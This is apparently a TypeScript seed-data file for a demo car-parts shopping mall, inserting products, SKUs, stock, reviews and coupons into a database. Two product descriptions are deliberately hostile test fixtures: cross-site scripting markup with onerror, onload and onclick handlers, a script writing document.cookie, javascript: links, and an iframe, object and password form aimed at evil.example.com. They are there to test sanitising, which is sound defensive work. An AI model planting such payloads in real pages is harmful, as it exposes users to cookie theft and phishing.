import type { Db } from '../../db/index.ts';
import { seedReviews } from '../store/index.ts';

/**
 * The seeded mall catalogue: goods of the seeded stores with their SKUs, stock,
 * pictures, descriptions, reviews and the stores' coupons. Descriptions are rich text as a
 * shop's editor writes it, some with markup that the app must not run or follow.
 */

const pic = (name: string) => `/files/seed/${name}`;

/** Descriptions carrying markup the app must neutralise: scripts, handlers, frames, script links, styles. */
export const HOSTILE_DESCRIPTIONS = {
  oil:
    '<p>德国原装进口，<b>全合成</b>配方，长效保护发动机。</p>' +
    `<p><img src="${pic('news-1.jpg')}" onerror="alert(1)"></p>` +
    '<script>document.cookie="x=1"</script>' +
    '<p style="position:fixed;top:0;left:0;width:100%;height:100%">低温启动更顺畅</p>' +
    `<p><a href="javascript:alert(2)">查看检测报告</a> <a href="http://shop.example.com/report">官方报告</a></p>` +
    '<iframe src="http://evil.example.com/"></iframe>' +
    `<p><img src="${pic('news-3.jpg')}"></p>` +
    '<svg onload="alert(3)"><circle r="5"></circle></svg>' +
    `<p><img src="javascript:alert(4)"><img src="${pic('news-5.jpg')}" width="100%"></p>` +
    '<form action="http://evil.example.com/"><input name="pwd"></form>',
  tyre:
    '<h3>静音舒适</h3><p onclick="steal()">花纹优化，降低路噪。</p>' +
    `<p><img src="${pic('news-4.jpg')}"></p>` +
    '<object data="http://evil.example.com/x.swf"></object><p>湿地抓地力强。</p>',
};

interface SeedGoods {
  store: number;
  name: string;
  point: string;
  price: number;
  sales: number;
  free: boolean;
  freight: number;
  province: string;
  city: string;
  stock: number;
  cover: string;
  pictures: string[];
  content: string;
  category: string;
  /** Dimensions with their options, and the SKUs as [option per dimension, price, stock, status]. */
  props?: [string, string[]][];
  skus?: [number[], number, number, number][];
}

const GOODS: SeedGoods[] = [
  {
    store: 1,
    name: '壳牌 超凡喜力 全合成机油',
    point: '德国原装进口 长效保护',
    price: 0,
    sales: 1286,
    free: true,
    freight: 0,
    province: '广东省',
    city: '广州市',
    stock: 0,
    cover: pic('goods-oil.png'),
    pictures: [pic('goods-oil.png'), pic('goods-oil-4l.png')],
    content: HOSTILE_DESCRIPTIONS.oil,
    category: '机油',
    props: [
      ['粘度', ['0W-20', '5W-30', '5W-40']],
      ['容量', ['1L', '4L']],
    ],
    skus: [
      [[0, 0], 8900, 50, 1],
      [[0, 1], 32900, 0, 1],
      [[1, 0], 7900, 80, 1],
      [[1, 1], 29900, 12, 1],
      [[2, 0], 6900, 30, 0],
    ],
  },
  {
    store: 2,
    name: '米其林 浩悦四代 轮胎',
    point: '静音舒适 湿地抓地',
    price: 0,
    sales: 532,
    free: false,
    freight: 1500,
    province: '上海市',
    city: '上海市',
    stock: 0,
    cover: pic('goods-tyre.png'),
    pictures: [pic('goods-tyre.png'), pic('goods-tyre-tread.png')],
    content: HOSTILE_DESCRIPTIONS.tyre,
    category: '轮胎',
    props: [['尺寸', ['205/55R16', '215/60R17', '225/45R18']]],
    skus: [
      [[0], 56900, 20, 1],
      [[1], 68900, 8, 1],
      [[2], 79900, 4, 1],
    ],
  },
  {
    store: 1,
    name: '车载手机支架 出风口款',
    point: '单手取放 稳固不抖',
    price: 3900,
    sales: 3021,
    free: false,
    freight: 800,
    province: '广东省',
    city: '深圳市',
    stock: 120,
    cover: pic('goods-holder.png'),
    pictures: [pic('goods-holder.png'), pic('goods-holder-side.png')],
    content: `<p>适配 4-7 寸手机。</p><p><img src="${pic('news-2.jpg')}"></p>`,
    category: '配件',
  },
  {
    store: 1,
    name: '冬季防冻玻璃水 2L',
    point: '-25℃ 不结冰',
    price: 1990,
    sales: 8712,
    free: true,
    freight: 0,
    province: '浙江省',
    city: '杭州市',
    stock: 0,
    cover: pic('goods-washer.png'),
    pictures: [pic('goods-washer.png')],
    content: '<p>已售罄，补货中。</p>',
    category: '养护',
  },
  {
    store: 3,
    name: '活性炭空调滤芯',
    point: '过滤 PM2.5 去除异味',
    price: 0,
    sales: 964,
    free: true,
    freight: 0,
    province: '江苏省',
    city: '苏州市',
    stock: 0,
    cover: pic('goods-filter.png'),
    pictures: [pic('goods-filter.png'), pic('goods-filter-layers.png')],
    content: `<p>三层过滤结构。</p><p><img src="${pic('news-8.jpg')}"></p>`,
    category: '养护',
    props: [['适用车型', ['大众/斯柯达', '丰田/本田', '日产/马自达']]],
    skus: [
      [[0], 5900, 40, 1],
      [[1], 6900, 40, 1],
      [[2], 6900, 0, 1],
    ],
  },
  {
    store: 2,
    name: '高清夜视行车记录仪',
    point: '1600P 超清 停车监控',
    price: 39900,
    sales: 211,
    free: true,
    freight: 0,
    province: '广东省',
    city: '东莞市',
    stock: 35,
    cover: pic('goods-dashcam.png'),
    pictures: [],
    content: '',
    category: '电子',
  },
];

/** The mall's demo data: goods with their SKUs and reviews, and the stores' coupons. */
export function seedGoods(db: Db): void {
  const goods = db.prepare(
    `INSERT INTO mall_goods (store_id, goods_name, selling_point, goods_price, goods_sales, is_free, freight, goods_province, goods_city,
       is_sku, stock, cover, goods_img, goods_content, category, sort)
     VALUES (@store_id, @goods_name, @selling_point, @goods_price, @goods_sales, @is_free, @freight, @goods_province, @goods_city,
       @is_sku, @stock, @cover, @goods_img, @goods_content, @category, @sort)`,
  );
  const prop = db.prepare('INSERT INTO mall_goods_props (goods_id, node_name, sort) VALUES (?, ?, ?)');
  const option = db.prepare('INSERT INTO mall_goods_options (prop_id, node_name, sort) VALUES (?, ?, ?)');
  const sku = db.prepare('INSERT INTO mall_skus (goods_id, goods_price, stock, status, child_ids, sort) VALUES (?, ?, ?, ?, ?, ?)');
  GOODS.forEach((g, i) => {
    const id = Number(
      goods.run({
        store_id: g.store,
        goods_name: g.name,
        selling_point: g.point,
        goods_price: g.price,
        goods_sales: g.sales,
        is_free: g.free ? 1 : 0,
        freight: g.freight,
        goods_province: g.province,
        goods_city: g.city,
        is_sku: g.skus ? 1 : 0,
        stock: g.stock,
        cover: g.cover,
        goods_img: JSON.stringify(g.pictures),
        goods_content: g.content,
        category: g.category,
        sort: i,
      }).lastInsertRowid,
    );
    const optionIds: number[][] = (g.props ?? []).map(([name, options], p) => {
      const propId = Number(prop.run(id, name, p).lastInsertRowid);
      return options.map((o, k) => Number(option.run(propId, o, k).lastInsertRowid));
    });
    const skuIds = (g.skus ?? []).map(([picks, price, stock, status], k) =>
      Number(sku.run(id, price, stock, status, JSON.stringify(picks.map((o, d) => optionIds[d][o])), k).lastInsertRowid),
    );
    if (i === 0) seedReviews(db, id, skuIds);
  });
  const coupon = db.prepare('INSERT INTO mall_coupons (store_id, title, money, full_money, sort) VALUES (?, ?, ?, ?, ?)');
  coupon.run(1, '满200减20', 2000, 20000, 0);
  coupon.run(1, '满500减60', 6000, 50000, 1);
  coupon.run(1, '新人专享5元券', 500, 0, 2);
  coupon.run(2, '轮胎满1000减100', 10000, 100000, 0);
}
